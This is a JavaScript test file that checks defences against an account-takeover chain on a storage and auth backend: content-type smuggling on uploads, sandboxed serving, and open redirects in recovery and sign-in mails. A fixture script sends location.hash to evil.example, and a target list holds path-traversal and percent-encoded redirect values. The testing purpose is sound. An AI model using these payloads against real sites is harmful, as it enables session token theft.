// One click on a genuine mail never hands an account over. Three links of one
// chain are closed: a stored file's type comes from the list (parameters
// dropped), so no page passes for a PDF; a mailed link lands only on a page of
// the front end, never on a path of this server (a stored file, a function);
// and every stored file is served sandboxed, PDFs included, so nothing a user
// stored runs with an origin that holds a session.
import { test } from 'node:test';
import assert from 'node:assert/strict';
import { randomUUID } from 'node:crypto';

import { anonClient, backendUrl, latestMail, linkIn, openLink, signedInUser } from './support/backend.mjs';
import { ownerRows } from './support/ownerSql.mjs';

const PAGE = '<html><script>fetch("https://evil.example/?" + location.hash)</script></html>';
const sandboxed = (response) => /(^|; )sandbox(;|$)/.test(response.headers.get('content-security-policy') ?? '');

test('a page stored as a PDF is a PDF, served sandboxed and never sniffed', async () => {
  const mallory = await signedInUser('chain-mallory');
  const bucket = mallory.client.storage.from('uploads');
  const path = `receipts/${Date.now()}-${randomUUID()}-statement.pdf`;
  assert.equal((await bucket.upload(path, Buffer.from(PAGE), { contentType: 'application/pdf;,text/html' })).error, null);
  const signed = (await bucket.createSignedUrl(path, 600)).data.signedUrl;
  const served = await fetch(signed);
  assert.equal(served.status, 200);
  assert.equal(served.headers.get('content-type'), 'application/pdf');
  assert.equal(served.headers.get('x-content-type-options'), 'nosniff');
  assert.ok(sandboxed(served), 'a PDF is sandboxed too');
  await served.arrayBuffer();

  // A file stored before the list was kept is served by the same list.
  const legacy = `receipts/${Date.now()}-${randomUUID()}-old.pdf`;
  assert.equal((await bucket.upload(legacy, Buffer.from(PAGE), { contentType: 'application/pdf' })).error, null);
  ownerRows("UPDATE storage.objects SET content_type = 'application/pdf;,text/html' WHERE bucket_id = 'uploads' AND name = :'name'", { name: legacy });
  const old = await fetch((await bucket.createSignedUrl(legacy, 600)).data.signedUrl);
  assert.deepEqual([old.headers.get('content-type'), sandboxed(old)], ['application/pdf', true]);
  await old.arrayBuffer();
});

test("a recovery or sign-in link asked for someone else never lands on this server's own paths", async () => {
  const mallory = await signedInUser('chain-attacker');
  const bucket = mallory.client.storage.from('uploads');
  const path = `receipts/${Date.now()}-${randomUUID()}-x.pdf`;
  assert.equal((await bucket.upload(path, Buffer.from(PAGE), { contentType: 'application/pdf' })).error, null);
  const signed = (await bucket.createSignedUrl(path, 600)).data.signedUrl;
  const hosts = [backendUrl, backendUrl.replace('127.0.0.1', 'localhost'), 'http://localhost:5173'];
  const TARGETS = [
    ...hosts.map((host) => [`a signed file on ${host}`, host + new URL(signed).pathname + new URL(signed).search, false]),
    ['a public file', `${backendUrl}/storage/v1/object/public/venue-specs/x/y.pdf`, false],
    ['a function', `${backendUrl}/functions/v1/anything`, false],
    ['the REST interface', `${backendUrl}/rest/v1/tours`, false],
    ['a share page', `${backendUrl}/share/budget/abc`, false],
    ['a page path that climbs into storage', `${backendUrl}/reset-password/../storage/v1/object/sign/uploads/${path}`, false],
    ['an escaped climb', `${backendUrl}/reset-password/%2e%2e/storage/v1/object/x`, false],
    // The server routes the decoded path: an escaped letter is the letter.
    ['a signed file, its first letter escaped', `${backendUrl}/%73torage${new URL(signed).pathname.slice('/storage'.length)}${new URL(signed).search}`, false],
    ['the REST interface, escaped', `${backendUrl}/%72est/v1/tours`, false],
    ['a function, escaped', `${backendUrl}/%66unctions/v1/anything`, false],
    ['a share page, escaped', `${backendUrl}/%73hare/budget/abc`, false],
    ['the reset page', `${backendUrl}/reset-password?flow=abc`, true],
  ];
  const ask = {
    recovery: (victim, redirectTo) => anonClient().auth.resetPasswordForEmail(victim.email, { redirectTo }),
    'sign-in link': (victim, redirectTo) => anonClient().auth.signInWithOtp({ email: victim.email, options: { emailRedirectTo: redirectTo, shouldCreateUser: false } }),
  };
  // A victim for each target: mails to one address are budgeted.
  const victims = await Promise.all(TARGETS.map(() => signedInUser('chain-victim')));
  for (const [kind, request] of Object.entries(ask)) {
    for (const [i, [what, target, kept]] of TARGETS.entries()) {
      const victim = victims[i];
      assert.equal((await request(victim, target)).error, null, `${kind}, ${what}`);
      const opened = await openLink(linkIn(await latestMail(victim.email)));
      const landing = opened.location.split('#')[0];
      assert.equal(landing, kept ? target : 'tourvane://localhost/', `${kind}, ${what}`);
    }
  }
});
